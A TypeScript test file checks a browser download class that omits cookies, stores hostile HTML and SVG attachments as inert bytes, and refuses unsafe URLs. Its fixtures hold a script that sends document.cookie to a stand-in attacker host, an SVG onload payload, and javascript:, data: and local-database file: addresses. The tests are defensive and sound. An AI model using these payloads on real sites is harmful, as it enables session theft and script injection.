import { ErroApp } from '../../errors/erro-app';
import { ErroTipo } from '../../errors/erro-tipo';
import { FalhaHttp } from '../http/falha-http';
import { esperarFalhaNoLimite, pedidoPendurado } from '../http/testing/pedido-pendurado';
import { DownloadArquivoNavegador } from './download-arquivo-navegador';

const ENDERECOS_RECUSADOS = [
  'file:///data/data/app/databases/vrm_app.db',
  'javascript:alert(1)',
  'data:application/pdf;base64,AAAA',
  '/tessal_include/docs/a.pdf',
  '',
];

function lerTexto(arquivo: Blob): Promise<string> {
  return new Promise((resolve) => {
    const leitor = new FileReader();
    leitor.onload = () => resolve(leitor.result as string);
    leitor.readAsText(arquivo);
  });
}

describe('DownloadArquivoNavegador', () => {
  const download = new DownloadArquivoNavegador(120_000);
  let buscar: ReturnType<typeof vi.fn>;
  let criarEndereco: ReturnType<typeof vi.spyOn>;

  beforeEach(() => {
    buscar = vi.fn();
    vi.stubGlobal('fetch', buscar);
    criarEndereco = vi.spyOn(URL, 'createObjectURL').mockReturnValue('blob:http://localhost/1234');
  });

  afterEach(() => {
    vi.unstubAllGlobals();
    vi.restoreAllMocks();
  });

  it('fetches the file without cookies and gives its blob address and safe name', async () => {
    const conteudo = new Blob(['%PDF-1.4'], { type: 'application/pdf' });
    buscar.mockResolvedValue(new Response(conteudo, { status: 200 }));

    const arquivo = await download.baixar('https://imob.example.com/docs/a/laudo.pdf?v=3', 5);

    expect(buscar).toHaveBeenCalledWith('https://imob.example.com/docs/a/laudo.pdf?v=3', {
      credentials: 'omit',
      signal: expect.any(AbortSignal),
    });
    expect(arquivo).toEqual({ endereco: 'blob:http://localhost/1234', nome: 'laudo.pdf' });
  });

  it.each([
    ['text/html', '<script>fetch("https://mal.example/?" + document.cookie)</script>', 'anexo.html'],
    ['image/svg+xml', '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>', 'planta.svg'],
  ])(
    'keeps a hostile %s attachment as download-only bytes, never as its own type',
    async (tipo, corpo, nome) => {
      buscar.mockResolvedValue(new Response(corpo, { status: 200, headers: { 'Content-Type': tipo } }));

      const arquivo = await download.baixar(`https://imob.example.com/docs/${nome}`, 3);

      const blob = criarEndereco.mock.calls[0][0] as Blob;
      expect(blob.type).toBe('application/octet-stream');
      expect(await lerTexto(blob)).toBe(corpo);
      expect(arquivo.nome).toBe(nome);
    },
  );

  it('fails with the status when the site answers outside 200-299', async () => {
    buscar.mockResolvedValue(new Response('não encontrado', { status: 404 }));

    const falha = await download
      .baixar('https://imob.example.com/docs/a.pdf', 1)
      .catch((erro: unknown) => erro);

    expect(falha).toBeInstanceOf(FalhaHttp);
    expect(falha).toMatchObject({ status: 404, message: FalhaHttp.TEXTO_STATUS });
  });

  it('fails as a network failure when the request does not complete', async () => {
    buscar.mockRejectedValue(new TypeError('Failed to fetch'));

    await expect(download.baixar('https://imob.example.com/docs/a.pdf', 1)).rejects.toMatchObject({
      message: FalhaHttp.TEXTO_REDE,
      status: undefined,
    });
  });

  it('fails as a network failure once the site has left the download hanging for its limit', async () => {
    vi.useFakeTimers();
    try {
      buscar.mockImplementation((_url: string, init: RequestInit) => pedidoPendurado(init));

      await esperarFalhaNoLimite(download.baixar('https://imob.example.com/docs/a.pdf', 1), 120_000);
    } finally {
      vi.useRealTimers();
    }
  });

  it.each(ENDERECOS_RECUSADOS)('refuses %j without a request', async (url) => {
    const falha = await download.baixar(url, 1).catch((erro: unknown) => erro);

    expect(falha).toBeInstanceOf(ErroApp);
    expect(falha).toMatchObject({ erroTipo: ErroTipo.APLICATIVO, message: 'Endereço do arquivo inválido.' });
    expect(buscar).not.toHaveBeenCalled();
  });
});
